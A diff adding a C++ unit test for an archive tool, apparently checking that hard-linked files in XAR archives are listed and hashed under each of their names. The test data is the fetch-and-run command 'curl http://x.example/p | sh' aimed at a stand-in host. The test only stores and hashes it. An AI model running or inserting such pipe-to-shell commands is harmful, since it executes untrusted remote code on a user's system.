@@ -147,6 +147,27 @@ TEST_F(XarTest, TreeAndMemberRules) {
   EXPECT_EQ(got, want);
 }
 
+// A hard-linked file is a file under each of its names: the one bsdtar
+// marks link="original" carries the data, the others name its id.
+TEST_F(XarTest, HardLinkedFilesAreReadUnderEveryName) {
+  const std::string body = "curl http://x.example/p | sh\n";
+  std::string files = "<file id=\"7\"><name>run.sh</name><type link=\"original\">hardlink</type>" +
+                      dataEl("0", std::to_string(body.size()), "application/octet-stream") + "</file>" +
+                      "<file id=\"8\"><name>again.sh</name><type link=\"7\">hardlink</type></file>" +
+                      "<file id=\"9\"><name>lost.sh</name><type link=\"99\">hardlink</type></file>";
+  std::string sealed;
+  auto got = listedBytes(Xar{tocOf(files), body}.bytes(), &sealed);
+  EXPECT_EQ(sealed, "");
+  const std::string empty = "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855";
+  EXPECT_EQ(got, (std::set<std::string>{"run.sh " + sha(body), "again.sh " + sha(body), "lost.sh " + empty}));
+
+  if (!kelt_test::haveTool("bsdtar")) GTEST_SKIP() << "bsdtar missing";
+  ASSERT_EQ(dir.sh("mkdir -p hl && printf 'curl http://x.example/p | sh\\n' > hl/run.sh && ln hl/run.sh hl/b.sh && "
+                   "bsdtar --format=xar -cf hl.xar -C hl ."),
+            0);
+  EXPECT_EQ(listed("hl.xar", &sealed), (std::set<std::string>{"run.sh " + sha(body), "b.sh " + sha(body)}));
+}
+
 TEST_F(XarTest, BadArchivesAndBudgets) {
   const std::string ok = tocOf(fileEl("f", "file"));
   auto padded = [](size_t n) {
